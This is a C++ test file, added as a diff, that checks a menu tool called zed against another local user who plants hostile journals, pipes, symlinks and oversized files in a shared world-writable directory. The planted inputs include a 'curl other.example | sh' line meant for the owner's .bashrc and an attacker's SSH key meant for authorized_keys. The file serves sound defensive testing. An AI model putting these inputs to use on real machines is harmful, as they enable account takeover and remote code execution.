@@ -1,0 +1,250 @@
+// A menu in a directory every user may write (mode 1777), and another user who plants files there to
+// steer the owner's zed: journals that name other files, a huge journal, pipes, links and empty files. Each
+// of zed's operations on the menu (the menu program's load and save, export, import, a launch) leaves every
+// file of the owner's as it was, byte for byte. As root, the two users are switched to by number.
+#include <gtest/gtest.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <filesystem>
+#include <fstream>
+#include <functional>
+#include <map>
+#include <string>
+
+#include "host/commit_journal.h"
+#include "testsupport/child_process.h"
+#include "testsupport/scratch_dir.h"
+
+namespace zed {
+namespace {
+
+namespace fs = std::filesystem;
+
+constexpr uid_t kOwner = 4242, kOther = 4243;
+const std::string kBin = std::string(ZED_BINARY_DIR) + "/bin";
+
+void writeFile(const std::string& path, const std::string& bytes) { std::ofstream(path, std::ios::binary) << bytes; }
+
+std::string readFile(const std::string& path) {
+  std::ifstream in(path, std::ios::binary);
+  return std::string(std::istreambuf_iterator<char>(in), {});
+}
+
+// What another user plants in the shared directory, and what the owner then does there.
+struct Plant {
+  const char* name;
+  std::function<void()> plant;
+};
+struct Operation {
+  const char* name;
+  std::function<std::string()> run;  // "" when it ended as it should
+};
+
+class SharedMenuTest : public ::testing::Test {
+ protected:
+  void SetUp() override {
+    if (::geteuid() != 0) GTEST_SKIP() << "needs root, to act as two users";
+    fs::permissions(root.path(), fs::perms(0755));
+    fs::create_directory(shared);
+    fs::permissions(shared, fs::perms(01777));
+    fs::create_directory(home);
+    ASSERT_EQ(::chown(home.c_str(), kOwner, kOwner), 0);
+    fs::permissions(home, fs::perms(0700));
+    menuText = runChild({kBin + "/zed", "--export", std::string(ZED_SOURCE_DIR) + "/samples/DEFLTMNU.ZDL"}).out;
+    ASSERT_FALSE(menuText.empty());
+    ForkEnd made = runForked({false, false, kOwner}, [&] {
+      fs::create_directories(home + "/.ssh");
+      writeFile(bashrc, "the owner's shell setup\n");
+      writeFile(keys, "ssh-ed25519 the owner's key\n");
+      return asOwner({kBin + "/zed", "--import", "-", menu}, menuText).status;
+    });
+    ASSERT_EQ(made.exitCode, 0);
+  }
+
+  // A program run as the owner (from a child already switched to the owner).
+  ChildResult asOwner(const std::vector<std::string>& args, const std::string& input = "") const {
+    ChildOptions options;
+    options.input = input;
+    options.env = {"HOME=" + home, "XDG_STATE_HOME=" + home + "/state", "TERM=xterm"};
+    options.dropPrefix = {"ZED_", "XDG_"};
+    return runChild(args, options);
+  }
+
+  // The owner's files and what they hold, and the names of the owner's files in the shared directory.
+  std::map<std::string, std::string> ownersFiles() const {
+    std::map<std::string, std::string> files;
+    for (const std::string& f : {bashrc, keys, menu, batch}) files[f] = readFile(f);
+    for (const auto& e : fs::directory_iterator(shared)) {
+      struct stat st;
+      if (::lstat(e.path().c_str(), &st) == 0 && st.st_uid == kOwner) files[e.path().string()] += "";
+    }
+    return files;
+  }
+
+  // A journal the other user writes, as a commit would, under a name a commit would give it.
+  void plantJournal(const std::vector<JournalEntry>& entries) const {
+    writeFile(journalNameBeside(menu, randomPart()), encodeJournal(entries));
+  }
+
+  std::vector<Plant> plants() const {
+    const std::vector<Plant> plants = {
+        {"a journal that would put the other user's key into the owner's authorized keys",
+         [&] {
+           // The owner's public key is no secret; the new file is the other user's, in the shared directory.
+           const std::string fresh = shared + "/.authorized_keys." + randomPart() + ".zed-new";
+           plantJournal({{keys, fresh, "ssh-ed25519 the owner's key\n", "ssh-ed25519 the other user's key\n"}});
+           writeFile(fresh, "ssh-ed25519 the other user's key\n");
+         }},
+        {"a journal that would roll the owner's shell setup back to the other user's text",
+         [&] {
+           plantJournal({{bashrc, "", "curl other.example | sh\n", "the owner's shell setup\n"},
+                         {menu, freshNameFor(menu, randomPart()), readFile(menu), "never written"}});
+         }},
+        {"a journal of the pair from a user who may not write it",
+         [&] {
+           const std::string fresh = freshNameFor(menu, randomPart());
+           plantJournal({{menu, fresh, readFile(menu), "the other user's menu"}});
+           writeFile(fresh, "the other user's menu");
+         }},
+        {"a sparse journal of 100 GB",
+         [&] {
+           const std::string journal = journalNameBeside(menu, randomPart());
+           writeFile(journal, "zed journal 2\n");
+           fs::resize_file(journal, 100ull << 30);
+         }},
+        {"named pipes",
+         [&] {
+           for (const std::string& p : {journalNameBeside(menu, randomPart()), freshNameFor(menu, randomPart()),
+                                        freshNameFor(batch, randomPart()), shared + "/.DEFLTMNU.BAT.zed-lock"})
+             ASSERT_EQ(::mkfifo(p.c_str(), 0666), 0);
+         }},
+        {"links to the owner's files",
+         [&] {
+           fs::create_symlink(bashrc, journalNameBeside(menu, randomPart()));
+           fs::create_symlink(keys, freshNameFor(batch, randomPart()));
+           fs::create_symlink(bashrc, shared + "/.DEFLTMNU.ZDL.zed-lock");
+         }},
+        {"empty files",
+         [&] {
+           for (const std::string& p : {journalNameBeside(menu, randomPart()), freshNameFor(menu, randomPart()),
+                                        freshNameFor(batch, randomPart())})
+             writeFile(p, "");
+         }},
+    };
+    return plants;
+  }
+
+  std::vector<Operation> operations() const {
+    auto expect = [](const ChildResult& r, int status, const std::string& out) {
+      if (r.status != status) return "status " + std::to_string(r.status) + ": " + r.err;
+      if (r.out.find(out) == std::string::npos) return "no \"" + out + "\" in: " + r.out + r.err;
+      return std::string();
+    };
+    const std::vector<std::string> sim{std::string(ZED_BINARY_DIR) + "/app/zd-sim",
+                                       "--drive",
+                                       "C=" + shared,
+                                       "--env",
+                                       "ZDCT=Z",
+                                       "--env",
+                                       "PATH=C:\\",
+                                       "--env",
+                                       "XDG_STATE_HOME=" + home + "/state",
+                                       "--keys",
+                                       "-",
+                                       "--screen"};
+    const std::vector<Operation> operations = {
+        {"the menu program's load", [=, this] { return expect(asOwner(sim, "Wait 1\n"), 124, "List this directory"); }},
+        {"the menu program's save",
+         [=, this] { return expect(asOwner(sim, "Alt-E\nAlt-Q\nDown\nDown\nEnter\n"), 3, ""); }},
+        {"zed --export",
+         [=, this] {
+           ChildResult r = asOwner({kBin + "/zed", "--export", menu});
+           return r.out != menuText ? "exported: " + r.out + r.err : expect(r, 0, "");
+         }},
+        {"zed --import",
+         [=, this] {
+           return expect(asOwner({kBin + "/zed", "--import", "-", menu}, menuText), 0, "");
+         }},
+        {"a launch",
+         [=, this] {
+           // The first item, then space at its pause, then ESC, in a terminal of its own.
+           const std::string typed = "sleep 2; printf '\\r'; sleep 2; printf ' '; sleep 2; printf '\\033'; sleep 1";
+           return expect(
+               asOwner({"/bin/sh", "-c",
+                        "(" + typed + ") | (cd \"$0\" && exec timeout 60 script -qec \"$1 --dry-run /Z\" /dev/null)",
+                        shared, kBin + "/zed"}),
+               0, "Would start");
+         }},
+    };
+    return operations;
+  }
+
+  // Plants `plants` as the other user, runs `op` as the owner, and checks that the owner's files stay as
+  // they were; the other user's files go after.
+  void expectUntouched(const std::vector<Plant>& planted, const Operation& op) const {
+    const std::map<std::string, std::string> before = ownersFiles();
+    ASSERT_EQ(runForked({false, false, kOther},
+                        [&] {
+                          for (const Plant& p : planted) p.plant();
+                          return ::testing::Test::HasFailure() ? 1 : 0;
+                        })
+                  .exitCode,
+              0);
+    ForkEnd end = runForked({false, false, kOwner}, [&] {
+      std::ofstream(home + "/outcome") << op.run();
+      return 0;
+    });
+    EXPECT_EQ(end.exitCode, 0);
+    EXPECT_EQ(readFile(home + "/outcome"), "");
+    EXPECT_EQ(ownersFiles(), before);
+    for (const auto& e : fs::directory_iterator(shared)) {
+      struct stat st;
+      if (::lstat(e.path().c_str(), &st) == 0 && st.st_uid == kOther) fs::remove(e.path());
+    }
+  }
+
+  ScratchDir root;
+  const std::string shared = root.str() + "/shared", home = root.str() + "/home";
+  const std::string menu = shared + "/DEFLTMNU.ZDL", batch = shared + "/DEFLTMNU.BAT";
+  const std::string bashrc = home + "/.bashrc", keys = home + "/.ssh/authorized_keys";
+  std::string menuText;
+};
+
+// Each planted file, then each of the owner's operations but a launch.
+TEST_F(SharedMenuTest, NothingAnotherUserPlantsChangesTheOwnersFiles) {
+  for (const Plant& p : plants())
+    for (const Operation& op : operations()) {
+      if (std::string(op.name) == "a launch") continue;
+      SCOPED_TRACE(std::string(p.name) + ", then " + op.name);
+      expectUntouched({p}, op);
+    }
+}
+
+// A launch, which takes a terminal and the keys of a user, after every planted file at once.
+TEST_F(SharedMenuTest, NothingAnotherUserPlantsChangesTheOwnersFilesInALaunch) {
+  for (const Operation& op : operations())
+    if (std::string(op.name) == "a launch") expectUntouched(plants(), op);
+}
+
+// What the owner is told of another user's journal: one line that says where it is.
+TEST_F(SharedMenuTest, AJournalLeftAloneIsNamedInOneLine) {
+  const std::string journal = journalNameBeside(menu, randomPart());
+  ASSERT_EQ(runForked({false, false, kOther},
+                      [&] {
+                        writeFile(journal, "");
+                        return 0;
+                      })
+                .exitCode,
+            0);
+  ForkEnd end = runForked({false, false, kOwner}, [&] {
+    ChildResult r = asOwner({kBin + "/zed", "--export", menu});
+    std::ofstream(home + "/err") << r.err;
+    return r.status;
+  });
+  EXPECT_EQ(end.exitCode, 0);
+  EXPECT_EQ(readFile(home + "/err"), "zed: " + journal + ": left alone (another user's unfinished journal)\n");
+}
+
+}  // namespace
+}  // namespace zed
